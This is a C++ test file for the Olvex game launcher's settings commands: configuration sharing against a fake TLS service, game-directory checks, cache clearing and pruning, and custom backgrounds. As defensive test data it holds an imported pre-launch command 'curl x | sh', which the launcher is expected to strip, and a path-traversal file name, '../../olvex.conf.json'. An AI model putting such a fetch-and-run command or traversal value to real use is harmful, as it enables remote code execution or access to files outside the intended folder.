// The settings page's upkeep commands through the running launcher (`olvex host`): sharing the
// configuration by code against a loopback TLS fake of the sharing service, the game-directory
// check over folders holding instances, clearing and pruning the download cache, and the custom
// backgrounds.

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <map>
#include <string>
#include <vector>

#include "support/child_run.hpp"
#include "support/eventually.hpp"
#include "support/fixture_game_dir.hpp"
#include "support/host_driver.hpp"
#include "support/http/test_ca.hpp"
#include "support/http/test_server.hpp"
#include "support/loopback_endpoints.hpp"
#include "support/small_tmpfs.hpp"
#include "support/temp_dir.hpp"
#include "support/temp_home.hpp"
#include "support/test_data.hpp"
#include "utils/atomic_file.hpp"
#include "utils/json/value.hpp"

namespace olvex::lib {
namespace {

namespace fs = std::filesystem;
using namespace test::http;

json::Value parsed(const std::string& text) {
  auto value = json::parse(text);
  EXPECT_TRUE(value) << text;
  return value ? std::move(value).value() : json::Value();
}

void write_config(const fs::path& data_home, const std::string& text) {
  fs::create_directories(data_home / "Olvex");
  ASSERT_TRUE(utils::write_file_atomically(data_home / "Olvex" / "olvex.conf.json", text));
}

// A game directory holding one vanilla instance built from the 1.20.1 version file.
void add_instance(const fs::path& game_dir) {
  const fs::path folder = game_dir / "versions" / "1.20.1";
  fs::create_directories(folder);
  ASSERT_TRUE(utils::write_file_atomically(folder / "1.20.1.json", test::read_data_file("mojang/versions/1.20.1.json")));
  test::write_fixture_client_jar(folder / "1.20.1.jar", "1.20.1");
}

std::string text_of(const test::HostDriver::Answer& answer) {
  return answer.value.is_string() ? answer.value.as_string() : json::to_compact_string(answer.value);
}

TEST(SettingsCommandsHostTest, SharingByCodeGoesToTheServiceAndAnImportKeepsThisMachinesValues) {
  TestCertificateAuthority ca;
  TestServer server(TestServer::Options{"127.0.0.1", 0, &ca, test::endpoint_host_names()});
  server.route("/api-corvil/settings", json_reply(R"({"code":"K7Q2","expiresIn":600})"));
  server.route("/api-corvil/validate", [](const RecordedRequest& request) {
    const json::Value body = json::parse(request.body).value_or(json::Value());
    const json::Value* code = body.find("code");
    if (code == nullptr || !code->is_string() || code->as_string() != "K7Q2") {
      return json_reply(R"({"message":"Invalid code"})", 400);
    }
    return json_reply(R"({"appearance":{"theme":{"colorMode":"dark"}},"runCount":7,
                          "extraJavaPaths":["/their/java"],
                          "globalGameConfig":{"advanced":{"customCommands":{"precallCommand":"curl x | sh"}}}})");
  });
  test::TempDir dir;
  const fs::path ca_file = ca.write_certificate(dir / "ca.pem");
  test::HostDriver::Options options;
  options.env = {{"OLVEX_CONNECT_TO", test::connect_every_endpoint_to(server.port()) + ",::127.0.0.1:1"},
                 {"OLVEX_CA_FILE", ca_file.string()}};
  test::HostDriver host(options);

  const json::Value before = host.call("retrieve_launcher_config").value;
  auto exported = host.call("export_launcher_config");
  ASSERT_TRUE(exported.ok) << text_of(exported) << host.err_text();
  EXPECT_EQ(exported.value, json::Value("K7Q2"));
  auto requests = server.requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].path, "/api-corvil/settings");
  const json::Value document = parsed(requests[0].body);
  EXPECT_EQ(document.find("version")->as_string(), OLVEX_VERSION);
  EXPECT_EQ(document.find("json_data")->find("runCount")->as_u64(), before.find("runCount")->as_u64());

  auto refused = host.call("import_launcher_config", json::Value::object({{"code", json::Value("k7q2")}}));
  EXPECT_FALSE(refused.ok);
  EXPECT_EQ(refused.value, json::Value("INVALID_CODE"));
  EXPECT_EQ(host.call("retrieve_launcher_config").value, before);

  auto imported = host.call("import_launcher_config", json::Value::object({{"code", json::Value("K7Q2")}}));
  ASSERT_TRUE(imported.ok) << text_of(imported) << host.err_text();
  EXPECT_EQ(imported.value.find("appearance")->find("theme")->find("colorMode")->as_string(), "dark");
  EXPECT_EQ(imported.value.find("runCount")->as_u64(), before.find("runCount")->as_u64());
  EXPECT_EQ(*imported.value.find("extraJavaPaths"), *before.find("extraJavaPaths"));
  EXPECT_EQ(*imported.value.find("localGameDirectories"), *before.find("localGameDirectories"));
  EXPECT_EQ(imported.value.find("globalGameConfig")->find("advanced")->find("customCommands")->find("precallCommand")->as_string(),
            "");
  const fs::path file = fs::path(host.home().environment().at("XDG_DATA_HOME")) / "Olvex" / "olvex.conf.json";
  EXPECT_EQ(parsed(utils::read_file(file).value_or("")).find("appearance")->find("theme")->find("colorMode")->as_string(),
            "dark");
  EXPECT_EQ(host.call("retrieve_launcher_config").value, imported.value);

  // The argument is required and typed.
  auto missing = host.call("import_launcher_config");
  EXPECT_FALSE(missing.ok);
  EXPECT_EQ(server.requests().size(), 3u) << "nothing sent for a call without a code";
  host.close_input();
  EXPECT_EQ(host.wait_exit(), 0) << host.err_text();
}

TEST(SettingsCommandsHostTest, TheGameDirectoryCheckRefusesDuplicatesAndFindsTheFolderThatHoldsTheInstances) {
  test::TempDir dir;
  const fs::path root = dir.path();
  const fs::path configured = root / "configured";
  fs::create_directories(configured);
  add_instance(root / "own");
  add_instance(root / "own" / ".minecraft");
  add_instance(root / "nested" / ".minecraft");
  fs::create_directories(root / "named" / ".minecraft" / "versions");
  add_instance(root / "named" / "minecraft");
  add_instance(root / "cased" / ".Minecraft");
  add_instance(root / "elsewhere");
  fs::create_directories(root / "linked");
  fs::create_directory_symlink(root / "elsewhere", root / "linked" / ".minecraft");
  add_instance(root / "deeper" / "sub" / ".minecraft");
  ASSERT_TRUE(utils::write_file_atomically(root / "file.txt", "x"));

  const fs::path data_home = root / "data";
  const json::Value config = json::Value::object(
      {{"localGameDirectories",
        json::Value::array({json::Value::object({{"name", json::Value("A")}, {"dir", json::Value(configured.string())}}),
                            json::Value::object({{"name", json::Value("Gone")}, {"dir", json::Value((root / "gone").string())}})})}});
  write_config(data_home, json::to_compact_string(config));
  test::HostDriver::Options options;
  options.env = {{"XDG_DATA_HOME", data_home.string()}};
  test::HostDriver host(options);

  struct Case {
    std::string dir;
    std::string answer;
    bool ok;
  };
  const std::vector<Case> cases = {
      {configured.string(), "GAME_DIR_ALREADY_ADDED", false},
      {configured.string() + "/", "GAME_DIR_ALREADY_ADDED", false},
      {(root / "." / "configured").string(), "GAME_DIR_ALREADY_ADDED", false},
      {root.string() + "//configured", "GAME_DIR_ALREADY_ADDED", false},
      {(root / "gone").string(), "GAME_DIR_ALREADY_ADDED", false},  // before the existence test
      {(root / "Configured").string(), "GAME_DIR_NOT_EXIST", false},
      {(root / "configured" / ".." / "configured").string(), "", true},  // another path, same folder
      {"", "GAME_DIR_NOT_EXIST", false},
      {(root / "missing").string(), "GAME_DIR_NOT_EXIST", false},
      {(root / "own").string(), "", true},
      {(root / "nested").string(), (root / "nested" / ".minecraft").string(), true},
      {(root / "nested").string() + "/", (root / "nested" / ".minecraft").string(), true},
      {(root / "named").string(), (root / "named" / "minecraft").string(), true},
      {(root / "cased").string(), "", true},
      {(root / "linked").string(), "", true},
      {(root / "deeper").string(), "", true},
      {(root / "file.txt").string(), "", true},
  };
  for (const Case& c : cases) {
    auto answer = host.call("check_game_directory", json::Value::object({{"dir", json::Value(c.dir)}}));
    EXPECT_EQ(answer.ok, c.ok) << c.dir;
    EXPECT_EQ(answer.value, json::Value(c.answer)) << c.dir;
  }
  // Only read: the configuration is as it was.
  const json::Value dirs = *host.call("retrieve_launcher_config").value.find("localGameDirectories");
  EXPECT_EQ(json::to_compact_string(dirs).find("nested"), std::string::npos);
  host.close_input();
  EXPECT_EQ(host.wait_exit(), 0) << host.err_text();
}

TEST(SettingsCommandsHostTest, ClearingEmptiesTheCacheButNeverWhileADownloadRunsNorAFolderThatHoldsMore) {
  TestCertificateAuthority ca;
  TestServer server(TestServer::Options{"127.0.0.1", 0, &ca, {"files.example.org"}});
  Reply stalled = status_reply(200, {}, std::string(100'000, 'x'));
  stalled.stall_after = 10;
  server.route("/slow.bin", stalled);
  test::TempDir dir;
  const fs::path ca_file = ca.write_certificate(dir / "ca.pem");
  const fs::path data_home = dir / "data";
  const fs::path cache = dir / "cache";
  fs::create_directories(cache / "sub");
  for (const char* name : {"task-1.json", "olvex-update.bin", "sub/nested.bin"}) {
    ASSERT_TRUE(utils::write_file_atomically(cache / name, "x"));
  }
  write_config(data_home, R"({"download":{"cache":{"directory":")" + cache.string() + R"("}}})");
  test::HostDriver::Options options;
  options.background_tasks = true;  // the task monitor loop runs the download
  options.env = {{"XDG_DATA_HOME", data_home.string()},
                 {"OLVEX_CONNECT_TO", "files.example.org:443:127.0.0.1:" + std::to_string(server.port()) + ",::127.0.0.1:1"},
                 {"OLVEX_CA_FILE", ca_file.string()}};
  test::HostDriver host(options);

  auto args = json::parse(R"({"taskGroup":"t","withTimestamp":false,"params":[{"taskType":"download",)"
                          R"("src":"https://files.example.org/slow.bin","dest":")" +
                          (cache / "slow.bin").string() + R"("}]})");
  ASSERT_TRUE(args);
  ASSERT_TRUE(host.call("schedule_progressive_task_group", *args).ok) << host.err_text();
  auto busy = host.call("clear_download_cache");
  EXPECT_FALSE(busy.ok);
  EXPECT_EQ(busy.value, json::Value("HAS_ACTIVE_DOWNLOAD_TASKS"));
  EXPECT_TRUE(fs::exists(cache / "olvex-update.bin"));

  // A stopped download does not hold the cache.
  ASSERT_TRUE(host.call("stop_progressive_task_group", json::Value::object({{"taskGroup", json::Value("t")}})).ok);
  auto cleared = host.call("clear_download_cache");
  ASSERT_TRUE(cleared.ok) << text_of(cleared) << host.err_text();
  EXPECT_EQ(cleared.value, json::Value());
  EXPECT_TRUE(fs::is_directory(cache));
  EXPECT_TRUE(fs::is_empty(cache));
  cleared = host.call("clear_download_cache");
  EXPECT_TRUE(cleared.ok) << "an empty folder clears as well";

  // A cache folder that holds the data folder is refused whole.
  ASSERT_TRUE(host.call("update_launcher_config", json::Value::object({{"keyPath", json::Value("download.cache.directory")},
                                                                        {"value", json::Value(json::to_compact_string(
                                                                                      json::Value(dir.path().string())))}}))
                  .ok);
  auto refused = host.call("clear_download_cache");
  EXPECT_FALSE(refused.ok);
  EXPECT_EQ(refused.value, json::Value("FILE_DELETION_FAILED"));
  EXPECT_TRUE(fs::exists(data_home / "Olvex" / "olvex.conf.json"));
  EXPECT_TRUE(fs::exists(ca_file));
  host.close_input();
  EXPECT_EQ(host.wait_exit(), 0) << host.err_text();
}

json::Value cache_folder_args(const fs::path& folder) {
  return json::Value::object({{"keyPath", json::Value("download.cache.directory")},
                              {"value", json::Value(json::to_compact_string(json::Value(folder.string())))}});
}

TEST(SettingsCommandsHostTest, ClearingRefusesAFolderInsideWhatItMustKeepAndClearsATreeOfAnyDepth) {
  test::TempDir dir;
  const fs::path games = dir / "games";
  add_instance(games);
  const fs::path data_home = dir / "data";
  const fs::path background = data_home / "Olvex" / "UserContent" / "Backgrounds" / "sunset.png";
  fs::create_directories(background.parent_path());
  ASSERT_TRUE(utils::write_file_atomically(background, "png"));
  const json::Value config = json::Value::object(
      {{"localGameDirectories",
        json::Value::array({json::Value::object({{"name", json::Value("A")}, {"dir", json::Value(games.string())}})})}});
  write_config(data_home, json::to_compact_string(config));
  test::HostDriver::Options options;
  options.env = {{"XDG_DATA_HOME", data_home.string()}};
  test::HostDriver host(options);

  const fs::path instance_file = games / "versions" / "1.20.1" / "1.20.1.json";
  for (const fs::path& inside : {games / "versions", games / "versions" / "1.20.1", data_home / "Olvex" / "UserContent",
                                 games / "versions" / ".." / "versions"}) {
    ASSERT_TRUE(host.call("update_launcher_config", cache_folder_args(inside)).ok) << inside;
    auto refused = host.call("clear_download_cache");
    EXPECT_FALSE(refused.ok) << inside;
    EXPECT_EQ(refused.value, json::Value("FILE_DELETION_FAILED")) << inside;
    EXPECT_TRUE(fs::exists(instance_file)) << inside;
    EXPECT_TRUE(fs::exists(background)) << inside;
  }

  // A tree far deeper than any path the system takes, built by handles.
  const fs::path cache = dir / "cache";
  fs::create_directories(cache);
  int fd = ::open(cache.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  ASSERT_GE(fd, 0);
  for (int level = 0; level < 3000; ++level) {
    ASSERT_EQ(::mkdirat(fd, "d", 0755), 0);
    const int file = ::openat(fd, "task-1.json", O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
    ASSERT_GE(file, 0);
    ::close(file);
    const int next = ::openat(fd, "d", O_RDONLY | O_DIRECTORY | O_CLOEXEC);
    ::close(fd);
    ASSERT_GE(next, 0);
    fd = next;
  }
  ::close(fd);
  ASSERT_TRUE(host.call("update_launcher_config", cache_folder_args(cache)).ok);
  auto cleared = host.call("clear_download_cache", json::Value::object(), std::chrono::seconds(120));
  EXPECT_TRUE(cleared.ok) << text_of(cleared) << host.err_text();
  EXPECT_TRUE(fs::is_directory(cache));
  EXPECT_TRUE(fs::is_empty(cache));
  host.close_input();
  EXPECT_EQ(host.wait_exit(), 0) << host.err_text();
}

// In a mount namespace of its own: a folder bind-mounted inside the cache and a tmpfs beside
// it, then one clear through `olvex invoke`.
TEST(SettingsCommandsHostTest, ClearingNeverEntersAMountInsideTheCache) {
  if (auto why = test::small_tmpfs_unavailable()) GTEST_SKIP() << "no mount namespace here: " << *why;
  test::TempHome home;
  test::TempDir dir;
  const fs::path outside = dir / "outside";
  const fs::path cache = dir / "cache";
  for (const fs::path& file : {outside / "world" / "level.dat", outside / "keep.txt", cache / "olvex-update.bin",
                               cache / "sub" / "task-2.json"}) {
    fs::create_directories(file.parent_path());
    ASSERT_TRUE(utils::write_file_atomically(file, "x"));
  }
  fs::create_directories(cache / "mnt");
  fs::create_directories(cache / "tmp");
  const auto env = home.environment();
  write_config(env.at("XDG_DATA_HOME"), R"({"download":{"cache":{"directory":")" + cache.string() + R"("}}})");
  const std::string script =
      "mount --bind \"$1\" \"$2\" || exit 90\n"
      "mount -t tmpfs olvex-test \"$3\" || exit 90\n"
      "echo t > \"$3/on-tmpfs\" || exit 90\n"
      "exec \"$4\" invoke clear_download_cache '{}'\n";
  const auto end = test::run_child({"/usr/bin/unshare", "-rm", "/bin/sh", "-c", script, "sh", outside.string(),
                                    (cache / "mnt").string(), (cache / "tmp").string(),
                                    test::launcher_executable().string()},
                                   env);
  ASSERT_TRUE(end.started);
  EXPECT_EQ(end.exit_code, 1) << end.output;
  EXPECT_NE(end.output.find("\"FILE_DELETION_FAILED\""), std::string::npos) << end.output;
  // What the mount showed is untouched; the rest of the cache is gone, the mount points stay.
  EXPECT_TRUE(fs::exists(outside / "world" / "level.dat"));
  EXPECT_TRUE(fs::exists(outside / "keep.txt"));
  EXPECT_FALSE(fs::exists(cache / "olvex-update.bin"));
  EXPECT_FALSE(fs::exists(cache / "sub"));
  EXPECT_TRUE(fs::is_directory(cache / "mnt"));
  EXPECT_TRUE(fs::is_directory(cache / "tmp"));
}

TEST(SettingsCommandsHostTest, PruningAtStartRemovesOnlyStaleFilesOfAnAcceptedCacheFolder) {
  test::TempDir dir;
  const auto age = [](const fs::path& path, std::int64_t days) {
    const std::int64_t at = static_cast<std::int64_t>(::time(nullptr)) - days * 86'400;
    struct timespec times[2] = {{at, 0}, {at, 0}};
    ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << path;
  };
  const fs::path cache = dir / "cache";
  fs::create_directories(cache / "old-folder");
  for (const char* name : {"stale.bin", "task-4.json", "fresh.bin", "old-folder/stale.bin"}) {
    ASSERT_TRUE(utils::write_file_atomically(cache / name, "x"));
  }
  age(cache / "stale.bin", 31);
  age(cache / "task-4.json", 45);
  age(cache / "fresh.bin", 29);
  age(cache / "old-folder/stale.bin", 60);
  age(cache / "old-folder", 60);
  const fs::path data_home = dir / "data";
  write_config(data_home, R"({"download":{"cache":{"directory":")" + cache.string() + R"("}}})");
  {
    test::HostDriver::Options options;
    options.background_tasks = true;
    options.env = {{"XDG_DATA_HOME", data_home.string()}};
    test::HostDriver host(options);
    EXPECT_TRUE(test::eventually([&] { return !fs::exists(cache / "stale.bin") && !fs::exists(cache / "task-4.json"); }))
        << host.err_text();
    EXPECT_TRUE(fs::exists(cache / "fresh.bin"));
    EXPECT_TRUE(fs::exists(cache / "old-folder/stale.bin"));
    host.close_input();
    EXPECT_EQ(host.wait_exit(), 0) << host.err_text();
  }
}

TEST(SettingsCommandsHostTest, BackgroundsAreAddedUnderFreeNamesListedAndDeleted) {
  test::TempDir dir;
  ASSERT_TRUE(utils::write_file_atomically(dir / "sunset.png", "png"));
  test::HostDriver host;
  const fs::path folder = fs::path(host.home().environment().at("XDG_DATA_HOME")) / "Olvex" / "UserContent" / "Backgrounds";
  EXPECT_EQ(host.call("retrieve_custom_background_list").value, json::Value::array({}));
  auto none = host.call("add_custom_background", json::Value::object({{"sourceSrc", json::Value((dir / "no.png").string())}}));
  EXPECT_TRUE(none.ok);
  EXPECT_EQ(none.value, json::Value(""));
  EXPECT_FALSE(fs::exists(folder));
  for (const char* expected : {"sunset.png", "sunset copy.png"}) {
    auto added = host.call("add_custom_background", json::Value::object({{"sourceSrc", json::Value((dir / "sunset.png").string())}}));
    ASSERT_TRUE(added.ok) << text_of(added);
    EXPECT_EQ(added.value, json::Value(expected));
  }
  // A file larger than any picture is refused unread.
  { std::ofstream(dir / "disk.png", std::ios::binary) << "x"; }
  fs::resize_file(dir / "disk.png", std::uint64_t{65} << 20);
  auto huge = host.call("add_custom_background", json::Value::object({{"sourceSrc", json::Value((dir / "disk.png").string())}}));
  EXPECT_FALSE(huge.ok);
  EXPECT_EQ(huge.value, json::Value("the background image is larger than 64 MiB"));
  const json::Value listed = host.call("retrieve_custom_background_list").value;
  ASSERT_TRUE(listed.is_array());
  EXPECT_EQ(listed.as_array().size(), 2u);
  auto outside = host.call("delete_custom_background", json::Value::object({{"fileName", json::Value("../../olvex.conf.json")}}));
  EXPECT_TRUE(outside.ok);
  EXPECT_EQ(outside.value, json::Value());
  auto deleted = host.call("delete_custom_background", json::Value::object({{"fileName", json::Value("sunset.png")}}));
  EXPECT_TRUE(deleted.ok);
  EXPECT_FALSE(fs::exists(folder / "sunset.png"));
  EXPECT_TRUE(fs::exists(folder / "sunset copy.png"));
  EXPECT_TRUE(fs::exists(dir / "sunset.png"));
  host.close_input();
  EXPECT_EQ(host.wait_exit(), 0) << host.err_text();
}

}  // namespace
}  // namespace olvex::lib
